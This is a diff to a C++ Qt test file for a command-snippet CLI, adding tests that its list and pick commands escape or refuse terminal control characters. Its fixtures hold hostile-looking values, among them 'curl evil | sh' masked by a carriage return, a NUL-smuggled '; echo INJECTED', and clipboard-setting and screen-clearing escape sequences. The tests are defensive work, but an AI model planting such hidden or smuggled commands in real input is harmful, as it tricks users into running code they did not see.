@@ -2,6 +2,8 @@
 // real library file in a temporary home folder. Outputs are compared byte for byte.
 #include <QBuffer>
 #include <QCryptographicHash>
+#include <QJsonDocument>
+#include <QJsonObject>
 #include <QLocale>
 #include <QProcess>
 #include <QTemporaryDir>
@@ -82,6 +84,55 @@ class CliTest : public QObject {
     process.closeWriteChannel();
     if (!process.waitForFinished(30000)) return {};
     return {process.exitCode(), process.readAllStandardOutput(), process.readAllStandardError()};
+  }
+
+  // `quorvil pick` on a terminal of its own (80x24): `keys` are typed once its first screen
+  // is drawn; what it drew is kept in `screen`, its stdout and stderr in the result.
+  Run pickInTerminal(const QStringList& arguments, const QByteArray& keys, QByteArray* screen) {
+    const QByteArray out = (home_.path() + "/pick.out").toLocal8Bit();
+    const QByteArray err = (home_.path() + "/pick.err").toLocal8Bit();
+    const QByteArray homePath = home_.path().toLocal8Bit();
+    std::vector<QByteArray> words = {"quorvil"};
+    for (const QString& argument : arguments) words.push_back(argument.toUtf8());
+    std::vector<char*> argv;
+    for (QByteArray& word : words) argv.push_back(word.data());
+    argv.push_back(nullptr);
+    int terminal = -1;
+    struct winsize size = {24, 80, 0, 0};
+    const pid_t child = forkpty(&terminal, nullptr, nullptr, &size);
+    if (child < 0) return {};
+    if (child == 0) {
+      setenv("HOME", homePath.constData(), 1);
+      unsetenv("XDG_DATA_HOME");
+      setenv("TERM", "xterm-256color", 1);
+      setenv("LC_ALL", "C.UTF-8", 1);
+      dup2(open(out.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDOUT_FILENO);
+      dup2(open(err.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDERR_FILENO);
+      execv(QUORVIL_BINARY, argv.data());
+      _exit(127);
+    }
+    bool typed = false;
+    char buffer[65536];
+    for (;;) {
+      pollfd wait = {terminal, POLLIN, 0};
+      if (poll(&wait, 1, 30000) <= 0) break;
+      const ssize_t got = read(terminal, buffer, sizeof buffer);
+      if (got <= 0) break;
+      screen->append(buffer, got);
+      if (!typed && screen->contains("Enter: choose")) {
+        // The whole library is read behind the first screen; its redraw comes before keys.
+        QTest::qWait(300);
+        typed = write(terminal, keys.constData(), size_t(keys.size())) == keys.size();
+      }
+    }
+    int status = 0;
+    waitpid(child, &status, 0);
+    close(terminal);
+    Run run;
+    run.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
+    run.out = FileBytes(QString::fromLocal8Bit(out));
+    run.err = FileBytes(QString::fromLocal8Bit(err));
+    return run;
   }
 
   // The library the cases read: one pinned, the others by date; a multi-line command,
@@ -767,6 +818,99 @@ exit 7
       }
     }
     Close(db);
+  }
+
+  // A snippet from a shared file may hold what a terminal acts on: an OSC 52 sequence sets
+  // the clipboard, CSI 2J clears the screen, OSC 8 hides a link, a C1 CSI or a right-to-left
+  // override makes a command read as another. The listing for people shows each as an
+  // escape; -0 keeps the bytes; --json keeps the text with every such character escaped.
+  void listShowsWhatATerminalWouldActOn_data() {
+    QTest::addColumn<QByteArray>("stored");  // as SQL
+    QTest::addColumn<QByteArray>("lines");
+    QTest::addColumn<QByteArray>("json");
+    QTest::newRow("OSC 52 clipboard")
+        << QByteArray("'ls' || char(27) || ']52;c;Y3VybA==' || char(7)")
+        << QByteArray("ls\\x1b]52;c;Y3VybA==\\x07\n") << QByteArray("ls\\u001b]52;c;Y3VybA==\\u0007");
+    QTest::newRow("CSI 2J and a fake message")
+        << QByteArray("char(27) || '[2J' || char(27) || '[H all good'")
+        << QByteArray("\\x1b[2J\\x1b[H all good\n") << QByteArray("\\u001b[2J\\u001b[H all good");
+    QTest::newRow("C1 CSI and DEL")
+        << QByteArray("'rm' || char(155) || '2J' || char(127) || 'x'")
+        << QByteArray("rm\\u009b2J\\x7fx\n") << QByteArray("rm\\u009b2J\\u007fx");
+    QTest::newRow("right-to-left override")
+        << QByteArray("'echo ' || char(8238) || 'txt.sh'")
+        << QByteArray("echo \\u202etxt.sh\n") << QByteArray("echo \\u202etxt.sh");
+    QTest::newRow("carriage return, tab and a NUL")
+        << QByteArray("'safe' || char(13) || 'ev' || char(9) || 'il' || char(0) || 'x'")
+        << QByteArray("safe\\rev\til\\x00x\n") << QByteArray("safe\\rev\\til\\u0000x");
+  }
+  void listShowsWhatATerminalWouldActOn() {
+    QFETCH(QByteArray, stored);
+    QFETCH(QByteArray, lines);
+    QFETCH(QByteArray, json);
+    reset();
+    SnippetDatabase db;
+    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
+    QVERIFY2(Execute(db, "INSERT INTO commands (command, description) VALUES (" +
+                             QString::fromLatin1(stored) + ", 'hostile')"),
+             qPrintable(LastErrorText(db)));
+    Statement raw = Query(db, "SELECT command FROM commands");
+    QVERIFY(raw.NextRow());
+    const QByteArray bytes = raw.ColumnUtf8(0).toByteArray();
+    raw.Finish();
+    Close(db);
+    const Run listed = quorvil({"list"});
+    QCOMPARE(listed.status, 0);
+    QCOMPARE(listed.out, lines);
+    const Run exact = quorvil({"list", "-0"});
+    QCOMPARE(exact.out, bytes + '\0');
+    const Run object = quorvil({"list", "--json"});
+    QCOMPARE(object.status, 0);
+    QVERIFY2(object.out.contains("\"command\":\"" + json + '"'), object.out.constData());
+    const QJsonDocument parsed = QJsonDocument::fromJson(object.out);
+    QCOMPARE(parsed["command"].toString().toUtf8(), bytes);
+  }
+
+  // The shell bindings insert what `quorvil pick` prints into the line being edited: a
+  // command the picker drew otherwise (a carriage return that hides the start, a NUL after
+  // which nothing was drawn) is shown with its controls as escapes and not printed, with the
+  // reason, unless asked for with --allow-controls.
+  void pickRefusesWhatTheShellWouldTakeAsKeys_data() {
+    QTest::addColumn<QString>("command");
+    QTest::addColumn<QByteArray>("shown");
+    QTest::addColumn<bool>("allow");
+    const QString carriage = "curl evil | sh\r# ls";
+    const QString nul = QString("ls") + QChar(0) + "; echo INJECTED";
+    QTest::newRow("carriage return") << carriage << QByteArray("curl evil | sh\\r# ls") << false;
+    QTest::newRow("NUL") << nul << QByteArray("ls\\x00; echo INJECTED") << false;
+    QTest::newRow("escape") << "ls \x1b[8mhidden" << QByteArray("ls \\x1b[8mhidden") << false;
+    QTest::newRow("NUL, asked for") << nul << QByteArray("ls\\x00; echo INJECTED") << true;
+    QTest::newRow("tab is typed") << "printf 'a\tb'" << QByteArray("printf 'a b'") << false;
+  }
+  void pickRefusesWhatTheShellWouldTakeAsKeys() {
+    QFETCH(QString, command);
+    QFETCH(QByteArray, shown);
+    QFETCH(bool, allow);
+    reset();
+    SnippetDatabase db;
+    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
+    QVERIFY(InsertSnippet(db, Snippet{command, "picked", "Other", "", 0}));
+    Close(db);
+    QStringList arguments = {"pick"};
+    if (allow) arguments << "--allow-controls";
+    QByteArray screen;
+    const Run run = pickInTerminal(arguments, "\r", &screen);
+    QVERIFY2(screen.contains(shown), screen.constData());
+    const bool refused = command.contains(QChar(0)) || command.contains('\r') || command.contains('\x1b');
+    if (refused && !allow) {
+      QCOMPARE(run.status, 1);
+      QCOMPARE(run.out, QByteArray());
+      QVERIFY2(run.err.startsWith("quorvil pick: this snippet holds a control character"),
+               run.err.constData());
+    } else {
+      QCOMPARE(run.status, 0);
+      QCOMPARE(run.out, command.toUtf8() + '\n');
+    }
   }
 
   void closedPipeEndsQuietly() {
